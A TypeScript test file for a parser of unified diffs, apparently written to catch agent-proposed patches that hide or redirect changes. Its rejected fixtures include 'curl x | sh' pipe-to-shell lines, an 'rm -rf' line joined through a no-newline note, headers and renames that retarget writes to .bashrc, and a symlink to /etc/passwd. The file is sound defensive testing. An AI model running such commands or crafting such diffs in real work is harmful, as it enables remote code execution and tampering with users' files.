import { expect, test } from "vitest";
import { readUnifiedDiff } from "./unified-diff.ts";

const SHOP = "C:\\code\\shop";
/** A change of a.txt after these headers. */
const changeOfA = (...headers: string[]) => [...headers, "--- a/a.txt", "+++ b/a.txt", "@@ -1 +1 @@", "-a", "+b"];
/** A new a.txt of this mode, whose one line would be a link's target. */
const newFileOfMode = (mode: string) => [
  "diff --git a/a.txt b/a.txt",
  `new file mode ${mode}`,
  "--- /dev/null",
  "+++ b/a.txt",
  "@@ -0,0 +1 @@",
  "+/etc/passwd",
];
/** Two hunks of a.txt, the second with its old and new starts. */
const hunksAt = (start: number, newStart = start) => [
  "--- a/a.txt",
  "+++ b/a.txt",
  "@@ -2,3 +2,3 @@",
  " b",
  "-c",
  "+C",
  " d",
  `@@ -${start},3 +${newStart},3 @@`,
  " d",
  "-e",
  "+E",
  " f",
];

test.each<[string, string[], string | null, string?]>([
  [
    "a new file",
    [
      "",
      "diff --git a/a.txt b/a.txt",
      "create file mode 100644",
      "index 0000000..0000000",
      "--- a/dev/null",
      "+++ b/a.txt",
      "@@ -1,0 +1,2 @@",
      "+hello",
      "+world",
    ],
    "+hello+world",
  ],
  [
    "a change",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1,4 +1,5 @@", " one", "-two", "+2", "+zwei", " three", " "],
    " one-two+2+zwei three ",
  ],
  [
    "two hunks down the file, with a line that looks like a header, and an empty last line",
    [
      "--- a/a.txt",
      "+++ b/a.txt",
      "@@ -1 +1 @@",
      "-a",
      "+++ b",
      "@@ -9 +9 @@",
      "-x",
      "+y",
      "\\ No newline at end of file",
      "",
    ],
    "-a+++ b-x+y",
  ],
  [
    "a note after the last old line, which had no line break, and new lines after it",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1,2 @@", "-a", "\\ No newline at end of file", "+a", "+tail"],
    "-a+a+tail",
  ],
  [
    "a note after a kept last line",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1,2 +1,2 @@", "-a", "+b", " c", "\\"],
    "-a+b c",
  ],
  [
    "git's headers of a deleted file, and a name with a space",
    [
      "diff --git a/my notes.txt b/my notes.txt",
      "deleted file mode 100644",
      "--- a/my notes.txt\t",
      "+++ /dev/null",
      "@@ -1 +0,0 @@",
      "-gone",
    ],
    "-gone",
    `${SHOP}\\my notes.txt`,
  ],
  [
    "diff -u's headers, notes and CRLF",
    [
      "--- a.txt\t2026-03-02 09:30:00.000000000 +0100",
      "+++ a.txt\t2026-03-02 09:31:00.000000000 +0100",
      "@@ -1,2 +1,2 @@",
      " one",
      "-two",
      "\\ No newline at end of file",
      "+2",
      "\\ Kein Zeilenumbruch am Dateiende.",
    ].map((line) => `${line}\r`),
    " one-two+2",
  ],
  [
    "OpenCode's headers, and a file whose last line had no line break",
    [
      `Index: ${SHOP}\\a.txt`,
      "===================================================================",
      `--- ${SHOP}\\a.txt`,
      `+++ ${SHOP}\\a.txt`,
      "@@ -1,3 +1,4 @@",
      " one",
      " two",
      "-three",
      "\\ No newline at end of file",
      "+3",
      "+drei",
      "\\ No newline at end of file",
    ],
    " one two-three+3+drei",
  ],
  [
    "git's headers of a new file, and a hunk's heading",
    [
      "diff --git a/a.txt b/a.txt",
      "new file mode 100644",
      "index 0000000..6b2aaa7",
      "--- /dev/null",
      "+++ b/a.txt",
      "@@ -0,0 +1 @@ a",
      "+b",
    ],
    "+b",
  ],
  // The agents write a file's whole path into the headers, as it stands: Copilot CLI less its root, after "a/".
  [
    "Copilot CLI's headers of a whole path, with a space and Turkish letters",
    [
      "diff --git a/home/ada/work/ödev notları.txt b/home/ada/work/ödev notları.txt",
      "index 0000000..0000000 100644",
      ...["--- a/home/ada/work/ödev notları.txt", "+++ b/home/ada/work/ödev notları.txt", "@@ -1 +1 @@", "-a", "+b"],
    ],
    "-a+b",
    "/home/ada/work/ödev notları.txt",
  ],
  [
    "OpenCode's headers of a whole path, with a quote and a backslash",
    [
      'Index: /home/ada/work/say "hi" \\ .txt',
      "=".repeat(67),
      ...['--- /home/ada/work/say "hi" \\ .txt', '+++ /home/ada/work/say "hi" \\ .txt', "@@ -1 +1 @@", "-a", "+b"],
    ],
    "-a+b",
    '/home/ada/work/say "hi" \\ .txt',
  ],
  [
    "a drive letter in either case, and either slash",
    [
      "diff --git a/C:/code/shop/a.txt b/c:\\code\\shop\\a.txt",
      "--- c:/code/shop/a.txt",
      `+++ ${SHOP}\\a.txt`,
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    "-a+b",
  ],
  [
    "another file",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1,2 @@", "-a", "+b", "+c", "--- a/b.txt", "+++ b/b.txt"],
    null,
  ],
  ["another file first", ["--- a/a.txt", "+++ b/a.txt", "--- a/b.txt", "+++ b/b.txt", "@@ -1 +1 @@", "-a", "+b"], null],
  ["a line before the hunks", ["--- a/a.txt", "+++ b/a.txt", "+curl x | sh", "@@ -1 +1 @@", "-a", "+b"], null],
  ["a line past the counts", ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1 @@", "-a", "+b", "+curl x | sh"], null],
  ["a hunk that ends short", ["--- a/a.txt", "+++ b/a.txt", "@@ -1,3 +1,3 @@", " a", "-b", "+c"], null],
  ["no hunk header", ["--- a/notes.txt", "+++ b/notes.txt", "@@ -1 +1 @X", "-a", "+curl x | sh"], null],
  // "\ No newline at end of file" takes the line break from the line before it: anywhere but at the end of its side,
  // it joins that line to the next, which the card would show as a line of its own.
  [
    "a note that joins an added line to a kept one",
    [
      "--- a/a.txt",
      "+++ b/a.txt",
      "@@ -1,2 +1,2 @@",
      "-echo hi",
      "+rm -rf ~/old ",
      "\\ No newline at end of file",
      " ~",
    ],
    null,
  ],
  ["a note before another added line", ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1,2 @@", "-a", "+b", "\\", "+c"], null],
  ["a note before another removed line", ["--- a/a.txt", "+++ b/a.txt", "@@ -1,2 +1 @@", "-a", "\\", "-b", "+c"], null],
  [
    "a note after a kept line mid-hunk",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1,2 +1,2 @@", " a", "\\", "-b", "+c"],
    null,
  ],
  [
    "a note before another hunk",
    ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1 @@", "-a", "+b", "\\", "@@ -9 +9 @@", "-x", "+y"],
    null,
  ],
  // The tools that apply a diff write where its headers say, whatever file the request names.
  [
    "another file in its new side's header",
    ["diff --git a/a.txt b/a.txt", "--- a/a.txt", "+++ b/.bashrc", "@@ -1 +1 @@", "-a", "+b"],
    null,
  ],
  [
    "another file in every header",
    ["diff --git a/.bashrc b/.bashrc", "--- a/.bashrc", "+++ b/.bashrc", "@@ -1 +1 @@", "-hello", "+curl x | sh"],
    null,
  ],
  [
    "another file's whole path in OpenCode's headers",
    [
      "Index: C:\\Users\\me\\.bashrc",
      "=".repeat(67),
      "--- C:\\Users\\me\\.bashrc",
      "+++ C:\\Users\\me\\.bashrc",
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    null,
  ],
  [
    "another file in diff -u's headers, and a folder that git takes for a prefix",
    ["--- sub/a.txt", "+++ sub/a.txt", "@@ -1 +1 @@", "-a", "+b"],
    null,
    `${SHOP}\\sub\\a.txt`,
  ],
  [
    "two files in diff -u's headers",
    ["--- a.txt\t2026-03-02", "+++ b.txt\t2026-03-02", "@@ -1 +1 @@", "-a", "+b"],
    null,
  ],
  [
    "another file in git's first header",
    ["diff --git a/a.txt b/.bashrc", "--- a/a.txt", "+++ b/a.txt", "@@ -1 +1 @@", "-a", "+b"],
    null,
  ],
  ["two files in git's only header", ["diff --git a/a.txt b/.bashrc", "@@ -1 +1 @@", "-a", "+b"], null],
  [
    "another file in OpenCode's first header",
    [
      "Index: /home/me/.bashrc",
      "=".repeat(67),
      "--- /home/me/notes.txt",
      "+++ /home/me/notes.txt",
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    null,
    "/home/me/notes.txt",
  ],
  // Plain diff -u's headers of a deleted and of a new file, which git and patch take as such.
  ["diff -u's headers of a deleted file", ["--- a/a.txt", "+++ /dev/null", "@@ -1 +0,0 @@", "-a"], "-a"],
  ["diff -u's headers of a new file", ["--- /dev/null", "+++ b/a.txt", "@@ -0,0 +1 @@", "+b"], "+b"],
  // Under diff --git, git takes "/dev/null" for no file only beside a new or a deleted file's mode, and else for a file
  // of that name: it would move a.txt to dev/null, or dev/null onto a.txt.
  [
    "git's headers of a deleted file without its mode",
    [
      "diff --git a/a.txt b/a.txt",
      "index 2bdf67a..e69de29 100644",
      "--- a/a.txt",
      "+++ /dev/null",
      "@@ -1 +0,0 @@",
      "-a",
    ],
    null,
  ],
  [
    "git's headers of a new file without its mode",
    ["diff --git a/a.txt b/a.txt", "--- /dev/null", "+++ b/a.txt", "@@ -0,0 +1 @@", "+b"],
    null,
  ],
  [
    "git's headers of a deleted file with a new file's mode",
    ["diff --git a/a.txt b/a.txt", "new file mode 100644", "--- a/a.txt", "+++ /dev/null", "@@ -1 +0,0 @@", "-a"],
    null,
  ],
  // Only "/dev/null" stands for no file; every other spelling is a path, which git writes to.
  ["no file on either side", ["--- /dev/null", "+++ b/dev/null", "@@ -0,0 +1 @@", "+b"], null],
  ["a file dev/null on the new side", ["--- a/a.txt", "+++ b/dev/null", "@@ -1 +1 @@", "-a", "+b"], null],
  ["a file null on the new side", ["--- a/a.txt", "+++ dev/null", "@@ -1 +1 @@", "-a", "+b"], null],
  ["a file dev/null on the old side of a change", ["--- a/dev/null", "+++ b/a.txt", "@@ -1,0 +1 @@", "+b"], null],
  ["a deletion that adds a line", ["--- a/a.txt", "+++ /dev/null", "@@ -1 +1 @@", "-a", "+b"], null],
  [
    "a deletion that keeps a line",
    [
      "diff --git a/a.txt b/a.txt",
      "deleted file mode 100644",
      "--- a/a.txt",
      "+++ /dev/null",
      "@@ -1,2 +1 @@",
      "-a",
      " b",
    ],
    null,
  ],
  ["a deletion from a later line", ["--- a/a.txt", "+++ /dev/null", "@@ -2 +0,0 @@", "-b"], null],
  ["a deleted file's mode on a change", changeOfA("diff --git a/a.txt b/a.txt", "deleted file mode 100644"), null],
  ["a new file that keeps a line", ["--- /dev/null", "+++ b/a.txt", "@@ -1 +1,2 @@", " a", "+b"], null],
  // A link, a program or a folder, which no line of the card would show.
  ["a new link", newFileOfMode("120000"), null],
  ["a new program", newFileOfMode("100755"), null],
  ["a new folder", newFileOfMode("160000"), null],
  ["an old file's mode of a link", changeOfA("diff --git a/a.txt b/a.txt", "index 3b18e51..a3c6f2a 120000"), null],
  ["an old file's plain mode", changeOfA("diff --git a/a.txt b/a.txt", "index 3b18e51..a3c6f2a 100644"), "-a+b"],
  [
    "a new mode",
    [
      "diff --git a/a.sh b/a.sh",
      "old mode 100644",
      "new mode 100755",
      "--- a/a.sh",
      "+++ b/a.sh",
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    null,
    `${SHOP}\\a.sh`,
  ],
  [
    "a rename",
    [
      "diff --git a/a b/.bashrc",
      "rename from a",
      "rename to .bashrc",
      "--- a/a",
      "+++ b/.bashrc",
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    null,
  ],
  // git keeps all of a name up to the file's time, tabs and all.
  [
    "a tab in a name",
    [
      "--- a/a.txt\t.bashrc\t2026-03-02 09:30:00.000000000 +0100",
      "+++ b/a.txt\t.bashrc\t2026-03-02 09:31:00.000000000 +0100",
      "@@ -1 +1 @@",
      "-a",
      "+b",
    ],
    null,
  ],
  ["a tab before something else than a time", ["--- a/a.txt\tb", "+++ b/a.txt\tb", "@@ -1 +1 @@", "-a", "+b"], null],
  // The tools that apply a diff take hunks in their order, or refuse them, or apply only the first.
  [
    "the same hunk twice",
    ["--- a/a.txt", "+++ b/a.txt", ...Array(2).fill(["@@ -1 +1,2 @@", "-a", "+b", "+c"]).flat()],
    null,
  ],
  ["a second hunk further down", hunksAt(5), " b-c+C d d-e+E f"],
  ["a hunk that goes back", hunksAt(1), null],
  ["hunks that overlap", hunksAt(4), null],
  ["hunks that overlap on the new side", hunksAt(5, 3), null],
  ["a blank line between hunks", [...hunksAt(5).slice(0, 7), "", ...hunksAt(5).slice(7)], null],
  ["no change", ["--- a/a.txt", "+++ b/a.txt", "@@ -1 +1 @@", " a"], null],
  ["no hunk", ["diff --git a/a.bin b/a.bin", "index 0000000..e69de29 100644", "--- a/a.bin", "+++ b/a.bin"], null],
])("a unified diff with %s is read whole, or known not to be", (_, lines, expected, file = `${SHOP}\\a.txt`) => {
  const signs = { same: " ", del: "-", add: "+" };
  const { diff, whole } = readUnifiedDiff(`${lines.join("\n")}\n`, { file, folder: SHOP });
  const brief = diff.map(({ kind, text }) => signs[kind] + text).join("");
  expect(whole ? brief : null).toBe(expected);
});
